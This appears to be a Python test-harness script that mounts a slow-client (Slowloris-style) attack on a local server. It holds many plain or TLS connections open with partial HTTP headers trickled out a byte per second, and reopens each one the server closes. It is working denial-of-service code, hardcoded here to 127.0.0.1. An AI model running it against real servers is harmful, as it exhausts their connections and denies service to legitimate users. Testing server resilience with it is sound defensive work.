#!/usr/bin/env python3
"""Holds COUNT connections from SOURCE to 127.0.0.1:PORT, each sending the start of a request
and then a byte a second, and opens each again as soon as it is closed: the attack of one
client on a server's connections. Given CA, each connection is TLS, its certificate checked
against CA, and its request goes inside. Prints "holding" once all were opened, then runs until
it is killed.
   slow-clients.py SOURCE PORT COUNT [CA]"""
import resource
import select
import socket
import ssl
import sys
import time

source, port, count = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
tls = ssl.create_default_context(cafile=sys.argv[4]) if len(sys.argv) > 4 else None
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (max(soft, min(hard, count + 64)), hard))


def bound():
    sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    sock.bind((source, 0))
    return sock


def opened():
    if tls is None:
        sock = bound()
        sock.setblocking(False)
        try:
            sock.connect(("127.0.0.1", port))
        except BlockingIOError:
            pass
        return sock
    # The handshake at full speed: the request inside is the slow part.
    for _ in range(20):
        sock = bound()
        sock.settimeout(2)
        try:
            sock.connect(("127.0.0.1", port))
            sock = tls.wrap_socket(sock, server_hostname="127.0.0.1")
            sock.setblocking(False)
            return sock
        except ssl.SSLCertVerificationError:
            raise
        except OSError:
            sock.close()
            time.sleep(0.05)
    raise RuntimeError(f"no TLS connection to port {port} from {source}")


def start(sock):
    try:
        sock.send(b"POST / HTTP/1.1\r\nHost: x\r\n")
    except OSError:
        pass


def closed(sock):
    try:
        return sock.recv(4096) == b""
    except (ssl.SSLWantReadError, ssl.SSLWantWriteError):
        return False  # TLS records that carry no data, such as session tickets
    except OSError:
        return True


held = [opened() for _ in range(count)]
select.select([], held, [], 5)
for sock in held:
    start(sock)
print("holding", flush=True)
last = time.monotonic()
while True:
    readable, _, _ = select.select(held, [], [], 1)
    for sock in readable:
        if closed(sock):
            sock.close()
            held.remove(sock)
            again = opened()
            held.append(again)
            select.select([], [again], [], 1)
            start(again)
    if time.monotonic() - last >= 1:
        last = time.monotonic()
        for sock in held:
            try:
                sock.send(b"X")
            except OSError:
                pass
    time.sleep(0.01)
